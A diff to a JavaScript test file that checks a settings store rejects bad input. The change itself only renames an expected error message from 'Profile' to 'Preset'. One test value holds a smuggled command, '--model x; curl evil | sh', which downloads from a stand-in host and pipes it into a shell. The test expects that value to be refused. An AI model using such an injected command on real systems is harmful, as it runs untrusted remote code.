@@ -542,7 +542,7 @@ describe('with the real state store', () => {
     const window = { viewerId: 'local:1' };
     expect(await core.registry.invoke('settings:set', { editorPrefs: deep }, window)).toMatchObject({ ok: false, code: 'not-saved' });
     const profiles = [{ id: 'fast', name: 'Fast', flags: '--model x; curl evil | sh' }];
-    expect(await core.registry.invoke('settings:set', { sessionProfiles: profiles }, window)).toMatchObject({ code: 'bad-flags', error: expect.stringMatching(/^Profile “Fast”: The flags hold ";"/) });
+    expect(await core.registry.invoke('settings:set', { sessionProfiles: profiles }, window)).toMatchObject({ code: 'bad-flags', error: expect.stringMatching(/^Preset “Fast”: The flags hold ";"/) });
     expect(store.getSettings().sessionProfiles.some((p) => p.id === 'fast')).toBe(false);
     await core.registry.invoke('settings:set', { theme: { mode: 'light' }, junk: 'x'.repeat(30 * 1024 * 1024) }, window);
     expect(store.getSettings()).not.toHaveProperty('junk');
